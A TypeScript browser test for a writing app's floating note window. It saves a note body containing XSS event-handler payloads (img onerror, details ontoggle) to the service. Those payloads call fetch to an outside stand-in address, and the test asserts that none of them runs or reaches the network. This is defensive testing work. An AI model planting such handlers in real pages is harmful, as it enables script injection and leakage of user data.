import { expect, test } from 'vitest';
import { demoFloatingItems } from '../devhost/seed/floating_demo_items';
import type { BrowserShell } from '../devhost/shell/browser_shell';
import { devHostPerTest } from './dev_host_per_test';
import { saveNoteElsewhere, serviceNote } from './floating_service';
import { openWritingRoad } from './module_pages';

type ShellWindow = { devhost: { shell: BrowserShell }; notePayloadRan?: string[] };

const started = devHostPerTest();
const { note } = demoFloatingItems;
// An address outside loopback (a documentation network) that each payload would also report to.
const FOREIGN = 'http://203.0.113.9';

/** A handler that sets the shell's flag and reports outside, as a stolen note body's script would. */
const payload = (name: string) =>
  `(window.top.notePayloadRan = window.top.notePayloadRan || []).push('${name}'); fetch('${FOREIGN}/${name}')`;

const hostileBody =
  '<p>玉佩背面的字</p>' +
  `<p><img src="x" onerror="${payload('img onerror')}"></p>` +
  `<details open ontoggle="${payload('details ontoggle')}"><summary>展开</summary>藏着的字</details>`;

const isLoopback = (address: string) => {
  const { protocol, hostname } = new URL(address);
  return !protocol.startsWith('http') || hostname === '127.0.0.1' || hostname === 'localhost';
};

test('a note body from the service with handlers, pinned over the writing page, runs nothing and reaches nothing outside', async () => {
  const s = await started();
  const outside: string[] = [];
  await s.page.route('**/*', (route) => {
    const address = route.request().url();
    if (isLoopback(address)) return route.continue();
    outside.push(address);
    return route.abort();
  });
  // The service holds the note as another device saved it.
  await saveNoteElsewhere(s, note.itemId, hostileBody);
  expect(await serviceNote(s, note.itemId)).toBe(hostileBody);

  const frame = await openWritingRoad(s, '草稿 · 第四章 未完');
  await frame.waitForSelector('[data-floating-window]', { state: 'attached', timeout: 10000 });
  await s.page.evaluate((item) => (window as never as ShellWindow).devhost.shell.pinFloating(item), note);
  const body = frame.locator(`[data-floating-page="${note.itemId}"] .ql-editor`);
  await expect.poll(() => body.textContent(), { timeout: 10000 }).toContain('玉佩背面的字');
  // An image's error and a details element's toggle come within a task or two of parsing.
  await frame.waitForTimeout(1000);

  expect(await s.page.evaluate(() => (window as never as ShellWindow).notePayloadRan ?? [])).toEqual([]);
  expect(await frame.evaluate(() => (window as never as ShellWindow).notePayloadRan ?? [])).toEqual([]);
  expect(outside).toEqual([]);
});
